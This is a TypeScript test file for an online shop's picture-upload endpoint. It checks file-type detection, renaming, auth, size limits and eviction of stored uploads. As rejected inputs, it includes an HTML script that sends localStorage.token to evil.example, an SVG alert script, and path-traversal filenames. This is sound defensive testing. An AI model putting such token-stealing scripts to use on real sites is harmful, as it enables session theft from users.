import { describe, expect, it } from 'vitest';
import { JPEG_BYTES, PNG_BYTES } from '../../../test/pictures';
import { Shop } from '../../shop';
import type { ServerRequest } from '../../types';
import { PICTURE_BYTES, UPLOAD_STORE_BOUNDS } from './uploads';

const GIF_BYTES = Buffer.from('R0lGODlhAQABAIAAAP///wAAACH5BAEAAAAALAAAAAABAAEAAAICRAEAOw==', 'base64');
/**
 * Type detection looks only at RIFF at offset 0 and WEBP at offset 8, with the four length bytes
 * between them left unread. The rest need not be a picture that can be drawn.
 */
const WEBP_BYTES = Buffer.concat([Buffer.from('RIFF\x1a\x00\x00\x00WEBPVP8L', 'latin1'), Buffer.alloc(14)]);

async function setUp() {
  // The shop reads this variable through its now function, so later() ages uploads that are
  // already stored without any real waiting.
  let now = new Date(2026, 5, 15, 10, 0, 0).getTime();
  const shop = await Shop.create({ now: () => now, log: () => {} });
  const token = shop.members.openSession(shop.members.create('13800138000'));
  // An mtoken left out means the member's own session, while an empty string is sent as it is.
  // That is why the header tests for undefined and not for a falsy value.
  const upload = (data: Buffer, options: { contentType?: string; filename?: string; mtoken?: string } = {}) => {
    const request: ServerRequest = {
      method: 'POST',
      url: '/photos/create',
      host: '127.0.0.1',
      headers: options.mtoken === undefined ? { mtoken: token } : { mtoken: options.mtoken },
      body: '',
      files: { file: { filename: options.filename ?? 'image.png', contentType: options.contentType ?? 'image/png', data } },
    };
    return shop.handle(request);
  };
  const fetchUpload = (url: string) => shop.handle({ method: 'GET', url, host: '127.0.0.1', headers: {}, body: '' });
  const pathOf = (body: string | Buffer) => (JSON.parse(body.toString()) as { url: string }).url;
  return { shop, upload, fetchUpload, pathOf, later: (ms: number) => (now += ms) };
}

describe('picture uploads', () => {
  it.each([
    ['JPEG', JPEG_BYTES, 'jpg', 'image/jpeg'],
    ['PNG', PNG_BYTES, 'png', 'image/png'],
    ['GIF', GIF_BYTES, 'gif', 'image/gif'],
    ['WebP', WEBP_BYTES, 'webp', 'image/webp'],
  ])('takes a %s picture under a name of its own and serves it as that picture, whatever was claimed', async (_name, data, extension, type) => {
    const { upload, fetchUpload, pathOf } = await setUp();
    const answer = await upload(data, { contentType: 'text/html', filename: '../../index.html' });
    expect(answer.status).toBe(200);
    const path = pathOf(answer.body);
    expect(path).toMatch(new RegExp(`^/uploads/[0-9a-f]{16}\\.${extension}$`));
    const served = await fetchUpload(path);
    expect(served.body).toEqual(data);
    expect(served.headers).toMatchObject({
      'content-type': type,
      'content-disposition': `inline; filename="${path.slice('/uploads/'.length)}"`,
    });
  });

  it.each([
    ['an HTML page claiming to be a PNG', Buffer.from('<html><script>fetch("//evil.example/?"+localStorage.token)</script></html>')],
    ['an SVG picture with a script', Buffer.from('<svg xmlns="http://www.w3.org/2000/svg"><script>alert(1)</script></svg>')],
    ['a PNG signature cut short', PNG_BYTES.subarray(0, 4)],
    ['an empty file', Buffer.alloc(0)],
  ])('refuses %s and keeps nothing', async (_name, data) => {
    const { shop, upload } = await setUp();
    const answer = await upload(data);
    expect(answer.status).toBe(415);
    expect(JSON.parse(answer.body.toString())).toEqual({ error: '只能上传JPEG、PNG、GIF或WebP图片' });
    // The store already exists once the endpoints are built, so the factory here is not what
    // answers. A null from it would fail the size check.
    expect(shop.store('uploads', () => null)).toHaveProperty('size', 0);
  });

  it.each([
    ['no token', ''],
    ['a token the shop never gave', 'f'.repeat(48)],
  ])('refuses an upload with %s', async (_name, mtoken) => {
    const { upload } = await setUp();
    const answer = await upload(PNG_BYTES, { mtoken });
    expect(answer.status).toBe(401);
    expect(JSON.parse(answer.body.toString())).toEqual({ error: '请先登录' });
  });

  it('refuses a picture over the limit and takes one at it', async () => {
    const { upload } = await setUp();
    // The JPEG bytes stay in front, so the padded file still counts as a picture and only its
    // total size decides the answer.
    const padded = (size: number) => Buffer.concat([JPEG_BYTES, Buffer.alloc(size - JPEG_BYTES.length)]);
    // The limit itself is allowed: 10485760 bytes pass and 10485761 are refused.
    expect((await upload(padded(PICTURE_BYTES + 1))).status).toBe(413);
    expect((await upload(padded(PICTURE_BYTES))).status).toBe(200);
  });

  it('answers only names it made', async () => {
    const { upload, fetchUpload, pathOf } = await setUp();
    const path = pathOf((await upload(PNG_BYTES)).body);
    // None of these fits the pattern of sixteen hex digits and a picture extension, which is
    // anchored at both ends, so the store is not even asked for them.
    for (const url of [path.replace('.png', '.html'), `${path}/../x`, '/uploads/', '/uploads/../../package.json']) expect((await fetchUpload(url)).status).toBe(404);
  });

  it('keeps uploads for their time and in number: the oldest go first', async () => {
    const { upload, fetchUpload, pathOf, later } = await setUp();
    const first = pathOf((await upload(PNG_BYTES)).body);
    later(UPLOAD_STORE_BOUNDS.maxAgeMs - 1000);
    const second = pathOf((await upload(PNG_BYTES)).body);
    // The first upload is now one second past the maximum age, while the second is only two
    // seconds old.
    later(2000);
    expect((await fetchUpload(first)).status).toBe(404);
    expect((await fetchUpload(second)).status).toBe(200);
    // Starting at 1 counts the second upload as one of the entries: 1999 more make exactly 2000,
    // so it still fits and is the oldest.
    for (let n = 1; n < UPLOAD_STORE_BOUNDS.maxEntries; n += 1) await upload(PNG_BYTES);
    expect((await fetchUpload(second)).status).toBe(200);
    // One entry over the limit pushes out the oldest, even though it was fetched a moment ago;
    // reading does not renew an upload's place.
    await upload(PNG_BYTES);
    expect((await fetchUpload(second)).status).toBe(404);
  });

  it('holds all uploads together within their bytes', async () => {
    const { shop, upload } = await setUp();
    const big = Buffer.concat([JPEG_BYTES, Buffer.alloc(PICTURE_BYTES - JPEG_BYTES.length)]);
    // The limit holds 25.6 pictures of this size, so the loop sends 29, or 290 MB against 256.
    // Each must still be accepted, with older ones making room.
    for (let n = 0; n < UPLOAD_STORE_BOUNDS.maxBytes / PICTURE_BYTES + 3; n += 1) expect((await upload(big)).status).toBe(200);
    expect(shop.store('uploads', () => ({ totalBytes: 0 })).totalBytes).toBeLessThanOrEqual(UPLOAD_STORE_BOUNDS.maxBytes);
  });
});
